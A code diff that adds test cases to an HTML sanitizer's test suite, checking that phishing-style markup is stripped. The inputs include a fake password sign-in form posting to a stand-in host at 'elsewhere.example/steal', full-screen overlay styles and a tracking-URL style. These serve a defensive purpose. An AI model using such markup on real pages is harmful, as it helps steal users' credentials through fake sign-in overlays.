@@ -27,6 +27,16 @@ describe('sanitizeHtml', () => {
     ['a script address', '<a href="javascript:window.ranServerScript = true">x</a>', '[href]'],
     ['an embedded frame', '<iframe src="https://example.test/video"></iframe>', 'iframe'],
     ['an object', '<object data="movie.swf"></object><embed src="movie.swf">', 'object, embed'],
+    [
+      'a form posing as the sign-in',
+      '<form action="https://elsewhere.example/steal" method="post"><input type="password" name="p"><select><option>a</option></select><textarea></textarea><button>Sign in</button></form>',
+      'form, input, select, option, textarea, button',
+    ],
+    ['an open dialog', '<dialog open>Sign in again</dialog>', 'dialog'],
+    ['a covering style', '<div style="position:fixed;inset:0;z-index:99999;background:white">Sign in</div>', '[style]'],
+    ['a style that hides or moves content', '<p style="display:none">a</p><p style="transform: translate(0,-100px)">b</p><p style="margin-top:-999px">c</p>', '[style]'],
+    ['a style that loads an address', '<p style="background-color: url(https://track.example/x.png)">a</p>', '[style]'],
+    ['the app’s own layout classes', '<div class="fixed inset-0 z-50 bg-white">Sign in</div>', '[class]'],
   ])('removes %s', (_, html, selector) => {
     expect(parse(html).querySelector(selector)).toBeNull();
   });
@@ -53,6 +63,20 @@ describe('sanitizeHtml', () => {
   it('drops any other link target', () => {
     const link = parse('<a href="https://example.test" target="_top">Open</a>').querySelector('a');
     expect(link).not.toHaveAttribute('target');
+  });
+
+  it('treats image-map areas as links', () => {
+    const box = parse(
+      '<map name="m"><area href="https://example.test/a" target="_top" alt="A"><area href="https://example.test/b" target="_blank" alt="B"></map>',
+    );
+    const [top, blank] = box.querySelectorAll('area');
+    expect(top).not.toHaveAttribute('target');
+    expect(blank).toHaveAttribute('rel', 'noopener noreferrer');
+  });
+
+  it('keeps the styles of emphasis and drops the rest of a declaration list', () => {
+    const box = parse('<p style="color: #c00; position: fixed; text-align: center; font-weight: bold">Hi</p>');
+    expect(box.querySelector('p')).toHaveAttribute('style', 'color: #c00; text-align: center; font-weight: bold');
   });
 
   it.each([[''], [null], [undefined], [42]])('gives empty text for %j', (html) => {
